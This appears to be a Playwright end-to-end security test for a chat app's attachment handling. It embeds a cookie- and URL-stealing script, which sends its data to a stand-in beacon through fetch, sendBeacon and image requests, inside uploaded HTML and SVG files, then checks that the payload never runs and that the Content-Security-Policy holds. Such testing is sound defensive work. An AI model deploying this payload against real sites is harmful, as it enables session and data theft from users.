import { expect, test, type APIRequestContext, type Locator, type Page } from '@playwright/test';
import { E2E_APP_PORT } from '../vite.config';
import { SERVICE_API as API } from './support/demo_people';

const PASSWORD = 'e2e-password-1';
const APP_ORIGIN = `http://127.0.0.1:${E2E_APP_PORT}`;
const BEACON = `${API}/__test/beacon`;
const RUN = `${Date.now().toString(36)}${Math.random().toString(36).slice(2, 6)}`;

/** Script that sends what it can reach of the app to the stand-in's recording address, every way it can. */
const STEAL = `
  const loot = encodeURIComponent(String(document.cookie) + String(localStorage.length) + location.href);
  fetch('${BEACON}?via=fetch&loot=' + loot, { mode: 'no-cors' });
  navigator.sendBeacon('${BEACON}?via=beacon', loot);
  new Image().src = '${BEACON}?via=image&loot=' + loot;
  indexedDB.databases().then((all) => fetch('${BEACON}?via=idb&n=' + all.length, { mode: 'no-cors' }));
`;

const HOSTILE_FILES = [
  { name: `page-${RUN}.html`, mimeType: 'text/html', body: `<!doctype html><html><body><h1>hi</h1><script>${STEAL}</script></body></html>` },
  {
    name: `drawing-${RUN}.svg`,
    mimeType: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replaceAll('"', '&quot;')}"><script>${STEAL}</script></svg>`,
  },
] as const;

interface Account {
  readonly userId: string;
  readonly email: string;
  readonly token: string;
}

async function newAccount(request: APIRequestContext, label: string): Promise<Account> {
  const username = `e2e${label}${RUN}`;
  const email = `${username}@example.test`;
  const registered = await request.post(`${API}/auth/register/email`, {
    data: { email, username, display_name: `Hostile ${label}`, password: PASSWORD },
  });
  expect(registered.status()).toBe(201);
  const userId = ((await registered.json()) as { data: { user_id: string } }).data.user_id;
  const codes = (await (await request.get(`${API}/__test/codes`, { params: { identifier: email } })).json()) as {
    data: { purpose: string; code: string }[];
  };
  const code = codes.data.find((issued) => issued.purpose === 'verify_email')?.code;
  expect((await request.post(`${API}/auth/verify/email`, { params: { user_id: userId }, data: { code } })).ok()).toBe(true);
  const login = await request.post(`${API}/auth/login`, { data: { identifier: email, password: PASSWORD } });
  const token = ((await login.json()) as { data: { access_token: string } }).data.access_token;
  return { userId, email, token };
}

/** B, over the service's API alone, uploads each hostile file and sends it to A once as an "image" and once as a "file". */
async function sendHostileFiles(request: APIRequestContext, from: Account, to: Account): Promise<string[]> {
  const headers = { Authorization: `Bearer ${from.token}` };
  const created = await request.post(`${API}/messages/conversations`, { headers, data: { recipient_id: to.userId } });
  expect(created.ok()).toBe(true);
  const captions: string[] = [];
  for (const file of HOSTILE_FILES) {
    const uploaded = await request.post(`${API}/messages/upload`, {
      headers,
      multipart: { file: { name: file.name, mimeType: file.mimeType, buffer: Buffer.from(file.body) } },
    });
    const { url } = (await uploaded.json()) as { url: string };
    for (const type of ['image', 'file']) {
      const caption = `${type} ${file.name}`;
      const sent = await request.post(`${API}/messages/send`, {
        headers,
        data: { recipient_id: to.userId, type, content: caption, media_url: url },
      });
      expect(sent.status()).toBe(201);
      captions.push(caption);
    }
  }
  return captions;
}

async function beaconHits(request: APIRequestContext): Promise<unknown[]> {
  return (await (await request.get(`${BEACON}/hits`)).json()) as unknown[];
}

/**
 * Taps one action and lets whatever it starts settle: a download, a tab, a
 * message. The tap goes to the button itself: the snack messages the earlier
 * taps queued may lie over it.
 */
async function tap(page: Page, target: Locator): Promise<void> {
  await target.dispatchEvent('click');
  await page.waitForTimeout(250);
}

/** Closes whatever the last tap left open: a sheet, a picker, a dialog, a pushed page. */
async function settle(page: Page, roomUrl: string): Promise<void> {
  if (page.url() !== roomUrl) await page.goto(roomUrl);
  for (let i = 0; i < 3 && (await page.locator('.MuiModal-root:not(.MuiModal-hidden)').count()) > 0; i++) {
    await page.keyboard.press('Escape');
    await page.waitForTimeout(200);
  }
}

/** Every action the bubble offers, in its row and in its "More" sheet. */
async function tapEveryAction(page: Page, bubble: Locator, roomUrl: string): Promise<string[]> {
  const tapped: string[] = [];
  for (const name of ['Preview', 'Save Offline', 'Save', 'Share']) {
    const button = bubble.getByRole('button', { name, exact: true });
    if ((await button.count()) === 0) continue;
    await tap(page, button);
    tapped.push(name);
    await settle(page, roomUrl);
  }
  const sheetRows = ['Copy', 'Share', 'React', 'Open', 'Save Offline', 'Delete'];
  for (const name of sheetRows) {
    await bubble.getByRole('button', { name: 'More', exact: true }).dispatchEvent('click');
    const row = page.getByRole('presentation').getByRole('button', { name, exact: true });
    if ((await row.count()) === 0) {
      await page.keyboard.press('Escape');
      continue;
    }
    await tap(page, row);
    tapped.push(`More → ${name}`);
    // A deletion asks first; the file stays for the next round.
    const cancel = page.getByRole('dialog').getByRole('button', { name: 'Cancel' });
    if (name === 'Delete' && (await cancel.count()) > 0) await cancel.dispatchEvent('click');
    await settle(page, roomUrl);
  }
  return tapped;
}

test('a page or an SVG from another person never runs in the app, whatever its message claims and whatever the user taps', async ({
  browser,
  request,
}) => {
  test.setTimeout(180_000);
  const a = await newAccount(request, 'a');
  const b = await newAccount(request, 'b');

  const context = await browser.newContext({ acceptDownloads: true });
  const page = await context.newPage();
  const tabs: string[] = [];
  context.on('page', (opened) => {
    tabs.push(opened.url());
    opened.on('framenavigated', (frame) => tabs.push(frame.url()));
  });
  const downloads: string[] = [];
  page.on('download', (download) => downloads.push(download.suggestedFilename()));
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as Window & { __cspViolations?: string[] }).__cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
  });

  const first = await page.goto('/login');
  const policy = first?.headers()['content-security-policy'] ?? '';
  const scripts = /script-src ([^;]*)/.exec(policy)?.[1] ?? '';
  expect(scripts).toContain("'self'");
  expect(scripts).not.toContain('unsafe-inline');
  expect(policy).toContain("object-src 'none'");
  expect(policy).toMatch(new RegExp(`connect-src 'self' ${API.replace('/api/v1', '')} ws://[^ ;]+ https:;`));
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', /script-src 'self'/);

  await page.getByLabel('Email, phone, username, or #number').fill(a.email);
  await page.getByLabel('Password', { exact: true }).fill(PASSWORD);
  await page.getByRole('button', { name: 'Sign In' }).click();
  await expect(page).toHaveURL('/chats');

  const captions = await sendHostileFiles(request, b, a);
  const row = page.getByTestId('conversation-row').filter({ hasText: captions.at(-1) ?? '' });
  await expect(row).toBeVisible();
  await row.click();
  await expect(page).toHaveURL(/\/chats\/[^/?]+/);
  const roomUrl = page.url();
  // A file shows its caption; an image carries it as its name.
  const bubbles = captions.map((caption) =>
    page.getByTestId('message-bubble').filter({ has: page.getByText(caption, { exact: true }).or(page.getByLabel(caption, { exact: true })) }),
  );
  for (const bubble of bubbles) await expect(bubble).toBeVisible();

  // An "image" that is a page or an SVG is not kept; a "file" is, and offers its saved copy.
  for (const bubble of bubbles) {
    const keep = bubble.getByRole('button', { name: 'Save Offline' });
    if ((await keep.count()) > 0) await tap(page, keep);
  }
  for (const [index, bubble] of bubbles.entries()) {
    const kept = captions[index]?.startsWith('file') ?? false;
    await expect(bubble.getByRole('button', { name: 'Save', exact: true })).toHaveCount(kept ? 1 : 0);
  }

  for (const bubble of bubbles) expect(await tapEveryAction(page, bubble, roomUrl)).toContain('More → Open');

  // Kept offline: with no network the kept copies are all there is, and every action again.
  await context.setOffline(true);
  for (const bubble of bubbles) await tapEveryAction(page, bubble, roomUrl);
  await expect(page.getByText('Offline', { exact: true })).toBeVisible();
  await context.setOffline(false);
  await page.waitForTimeout(1500);

  expect(await beaconHits(request)).toEqual([]);
  expect(tabs.filter((url) => url.startsWith('blob:') || url.startsWith(APP_ORIGIN))).toEqual([]);
  // "Open" of a kept page hands it over as a download under its own name.
  expect(downloads.some((name) => name.endsWith(HOSTILE_FILES[0].name))).toBe(true);
  expect(downloads.some((name) => name.endsWith(HOSTILE_FILES[1].name))).toBe(true);
  expect(await page.evaluate(() => (window as Window & { __cspViolations?: string[] }).__cspViolations)).toEqual([]);
  await context.close();
});
